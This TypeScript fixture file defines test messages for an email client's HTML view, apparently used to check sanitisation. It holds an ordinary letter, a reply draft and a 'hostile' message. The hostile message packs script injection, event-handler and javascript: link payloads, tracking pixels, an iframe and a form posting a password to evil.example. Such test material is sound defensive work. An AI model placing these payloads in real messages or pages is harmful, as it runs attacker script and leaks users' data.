/** A message body the gallery can run through the real HTML view. */
export interface FixtureMessage {
  /**
   * Differs for each fixture: 'letter', 'hostile' and 'reply'.
   */
  id: string;
  title: string;
  /**
   * A fragment without html or body tags, kept exactly as a sender might write it. The hostile
   * fixture holds scripts, event handlers, remote pictures, a frame and a form, so this string is
   * input for the HTML view and must not be placed in a page directly. The reply starts with an
   * empty paragraph, above the signature and the quoted mail.
   */
  html: string;
}

/**
 * A data URI carries the picture inside the message, so the letter can show an image without a
 * network request, unlike the remote pictures of the other two fixtures. It must stay above
 * `FIXTURE_MESSAGES`: the letter's template reads it while the module loads, and a const read
 * before its declaration throws.
 */
const pixel =
  'data:image/svg+xml;base64,' +
  'PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIHZpZXdCb3g9IjAgMCAxMjAgNDAiPjxyZWN0IHdpZHRoPSIxMjAiIGhlaWdodD0iNDAiIHJ4PSI4IiBmaWxsPSIjZjYzMjNlIi8+PHRleHQgeD0iNjAiIHk9IjI2IiBmb250LXNpemU9IjE2IiBmaWxsPSIjZmZmIiB0ZXh0LWFuY2hvcj0ibWlkZGxlIiBmb250LWZhbWlseT0ic2Fucy1zZXJpZiI+VGFybndpY2s8L3RleHQ+PC9zdmc+';

/** The fixture messages: an ordinary letter, a hostile one and a reply being written. */
export const FIXTURE_MESSAGES: readonly FixtureMessage[] = [
  {
    id: 'letter',
    title: 'Letter',
    html: `<div style="font-size:15px;line-height:1.5;color:#2d2d2c">
<p>Hi Alice,</p>
<p>Thanks for the <b>quick reply</b>. The plan for Thursday:</p>
<ul><li>10:00 design review</li><li>12:30 lunch at the harbour</li></ul>
<p><img src="${pixel}" width="120" height="40" alt="Tarnwick"></p>
<p>The minutes are at <a href="https://tarnwick.example/minutes">tarnwick.example/minutes</a>.</p>
<blockquote style="border-left:3px solid #ddd;margin:0;padding-left:10px;color:#727071">Shall we meet on Thursday?</blockquote>
<p>Best,<br>Bob</p></div>`,
  },
  {
    id: 'hostile',
    title: 'Hostile',
    html: `<p id="hostile-text">Quarterly report attached.</p>
<script>window.parent.postMessage('pwned', '*'); alert('script ran');</script>
<img src="https://tracker.example/open.gif?id=1" alt="tracker https">
<img src="http://tracker.example/open.gif?id=2" alt="tracker http">
<img src="x" onerror="alert('handler ran')">
<p onmouseover="alert('hover')" onclick="alert('click')">Hover or click me.</p>
<a id="js-link" href="javascript:alert('link ran')">Open the report</a>
<a id="data-link" href="data:text/html,<script>alert('data page')</script>">Data page</a>
<a id="web-link" href="https://tarnwick.example/report">The report online</a>
<style>body { background: url(https://tracker.example/bg.png); } #hostile-text { display: none; }</style>
<iframe src="https://evil.example/frame"></iframe>
<form action="https://evil.example/collect" method="post"><input name="password" value="secret"><button id="form-submit">Send</button></form>
<div class="signature" contenteditable="false" style="color:#727071">-- <br>Sent with Corvane</div>`,
  },
  {
    id: 'reply',
    title: 'Reply (editor)',
    html: `<p><br></p><div class="signature" contenteditable="false" style="color:#727071">-- <br>Sent with Corvane</div>
<blockquote style="border-left:3px solid #ddd;margin:8px 0 0;padding-left:10px;color:#727071">
<p>On Tuesday Bob wrote:</p><p>Here is the chart: <img src="https://tracker.example/chart.png" alt="chart"></p>
<style>p { color: red; }</style></blockquote>`,
  },
];
